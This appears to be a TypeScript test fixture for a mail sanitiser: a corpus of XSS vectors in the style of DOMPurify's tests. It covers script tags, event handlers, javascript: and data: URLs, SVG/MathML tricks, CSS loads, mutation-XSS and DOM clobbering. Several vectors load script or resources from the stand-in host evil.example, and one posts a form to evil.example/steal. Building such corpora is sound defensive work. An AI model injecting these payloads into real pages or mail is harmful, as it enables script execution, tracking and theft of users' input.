/**
 * Over a hundred pieces of hostile markup for mail bodies and subjects, in the manner of DOMPurify's own test vectors: each would run
 * script, open a dialog, navigate or fetch from outside if a page drew it as it came. Every vector that can
 * calls `alert` or sets `top.pwned`; the outside address is one no test machine resolves.
 */
const EVIL = 'https://evil.example';
const JS = 'javascript:alert(1)';

const SCRIPTS = [
  '<script>alert(1)</script>',
  '<script src="https://evil.example/x.js"></script>',
  '<SCRIPT>top.pwned=1</SCRIPT>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<script type="module">alert(1)</script>',
  '"><script>alert(1)</script>',
  '</title><script>alert(1)</script>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<template><script>alert(1)</script></template>',
  '<textarea></textarea><script>alert(1)</script>',
];

const HANDLERS = [
  '<img src=x onerror=alert(1)>',
  '<img src="x" onerror="top.pwned=1">',
  '<body onload=alert(1)>',
  '<div onmouseover="alert(1)">hover</div>',
  '<p onclick=alert(1)>tap</p>',
  '<svg onload=alert(1)>',
  '<input autofocus onfocus=alert(1)>',
  '<details open ontoggle=alert(1)>',
  '<video><source onerror=alert(1)></video>',
  '<audio src=x onerror=alert(1)>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<iframe onload=alert(1)></iframe>',
  '<img src=x OnErRoR=alert(1)>',
  '<img src=x onerror="&#97;lert(1)">',
  '<img src=x onerror=alert`1`>',
  '<b onpointerenter=alert(1)>b</b>',
  '<select autofocus onfocus=alert(1)><option>x</option></select>',
  '<table background="javascript:alert(1)" onmouseenter=alert(1)><tr><td>t</td></tr></table>',
  '<form><button formaction="javascript:alert(1)">b</button></form>',
  '<img src="data:image/png;base64,AAAA" onload=alert(1)>',
];

const URLS = [
  `<a href="${JS}">a</a>`,
  '<a href="JaVaScRiPt:alert(1)">a</a>',
  '<a href="java&#x09;script:alert(1)">a</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">a</a>',
  '<a href=" javascript:alert(1)">a</a>',
  '<a href="vbscript:msgbox(1)">a</a>',
  '<a href="data:text/html,<script>alert(1)</script>">a</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">a</a>',
  `<img src="${JS}">`,
  '<img src="vbscript:msgbox(1)">',
  `<img src="${EVIL}/track.png">`,
  `<img src="//evil.example/p.png">`,
  `<img srcset="${EVIL}/a.png 1x">`,
  `<iframe src="${JS}"></iframe>`,
  `<form action="${JS}"><input type=submit></form>`,
  `<a href="${EVIL}/" ping="${EVIL}/ping">ping</a>`,
  `<object data="${JS}"></object>`,
  `<embed src="${JS}">`,
  '<a href="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">svg</a>',
  `<area href="${JS}">`,
];

const SVG_MATHML = [
  '<svg><script>alert(1)</script></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text x=0 y=20>x</text></a></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><set attributeName=onmouseover to=alert(1)>',
  `<svg><image href="${EVIL}/i.png"/></svg>`,
  '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
  '<svg><use href="data:image/svg+xml,<svg id=x onload=alert(1)>#x"/></svg>',
  '<math><mi xlink:href="javascript:alert(1)">x</mi></math>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
  '<svg><style>@import url(https://evil.example/s.css);</style></svg>',
  '<svg><desc><img src=x onerror=alert(1)></desc></svg>',
];

const STYLES = [
  `<div style="background:url(${EVIL}/bg.png)">bg</div>`,
  `<div style="background-image: url('${EVIL}/bg.png')">bg</div>`,
  '<div style="width: expression(alert(1))">ie</div>',
  '<div style="behavior: url(x.htc)">htc</div>',
  `<style>body{background:url(${EVIL}/s.png)}</style>`,
  `<style>@import "${EVIL}/i.css";</style>`,
  `<link rel="stylesheet" href="${EVIL}/l.css">`,
  '<div style="position:fixed;inset:0;z-index:9999;background:red">cover</div>',
  `<div style="list-style-image:url(${EVIL}/li.png)">li</div>`,
  `<div style="border-image: url(${EVIL}/b.png) 30 round">bi</div>`,
  `<div style="cursor:url(${EVIL}/c.cur),auto">cur</div>`,
  '<div style="background:u\\72l(https://evil.example/esc.png)">esc</div>',
  `<div style="content:url(${EVIL}/c.png)">c</div>`,
  `<p style="font-family:x;src:url(${EVIL}/f.woff)">font</p>`,
  '<div style="margin-top:-9999px">up</div>',
];

const DOCUMENT = [
  `<meta http-equiv="refresh" content="0;url=${EVIL}/">`,
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  `<base href="${EVIL}/">`,
  `<base target="_top" href="${EVIL}/"><a href="x">x</a>`,
  `<iframe src="${EVIL}/"></iframe>`,
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  `<frameset><frame src="${EVIL}/"></frameset>`,
  `<object data="${EVIL}/x.swf"></object>`,
  `<embed src="${EVIL}/x.swf">`,
  `<applet code="x" codebase="${EVIL}/"></applet>`,
  `<form action="${EVIL}/steal" method="post"><input name=p><button>send</button></form>`,
  `<input type="image" src="${EVIL}/i.png">`,
  `<video poster="${EVIL}/p.png"></video>`,
  `<audio src="${EVIL}/a.mp3" autoplay></audio>`,
  `<link rel="prefetch" href="${EVIL}/pre">`,
  `<img src=x id=location name=location>`,
  '<form id="test"></form><button form="test" formaction="javascript:alert(1)">X</button>',
  '<img name=getElementById><form name=getElementById></form>',
  '<a id=defaultView><a id=defaultView name=alert href=x>',
  `<portal src="${EVIL}/"></portal>`,
];

const MUTATION_AND_ENCODING = [
  '<noscript><img src=x onerror=alert(1)></noscript>',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<math><mtext><option><FAKEFAKE><option></option><mglyph><svg><mtext><style><a title="</style><img src=\'#\' onerror=\'alert(1)\'>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<svg><p><style><img src=x onerror=alert(1)></style></p></svg>',
  '<listing>&lt;img src=x onerror=alert(1)&gt;</listing>',
  '<xmp><img src=x onerror=alert(1)></xmp>',
  '<table><tr><td>&lt;img src=x onerror=alert(1)&gt;</td></tr></table>',
  '<table><td><b>cell</b><img src=x onerror=alert(1)></td></table>',
  '<!--<img src=x onerror=alert(1)>-->',
  '<![CDATA[<img src=x onerror=alert(1)>]]>',
  '<img src="x`onerror=alert(1)`">',
  '<img """><script>alert(1)</script>">',
  '<img src=x onerror=&#x61;&#x6C;&#x65;&#x72;&#x74;&#x28;&#x31;&#x29;>',
  '\u003cimg src=x onerror=alert(1)\u003e',
  '<img src=x\u0000onerror=alert(1)>',
  '<a href="jav&#x0A;ascript:alert(1)">nl</a>',
  '<div id="x"></div><img src=x onerror="document.getElementById(\'x\').innerHTML=\'<img src=y onerror=alert(1)>\'">',
  '<p title="&lt;script&gt;alert(1)&lt;/script&gt;">t</p>',
  '<svg><![CDATA[><image xlink:href="]]><img src=x onerror=alert(1)//"></svg>',
  '<a href="https://example.com" target="_top">same window</a>',
];

/** Each one a mail body and subject of its own. */
export const XSS_CORPUS: readonly string[] = [...SCRIPTS, ...HANDLERS, ...URLS, ...SVG_MATHML, ...STYLES, ...DOCUMENT, ...MUTATION_AND_ENCODING];
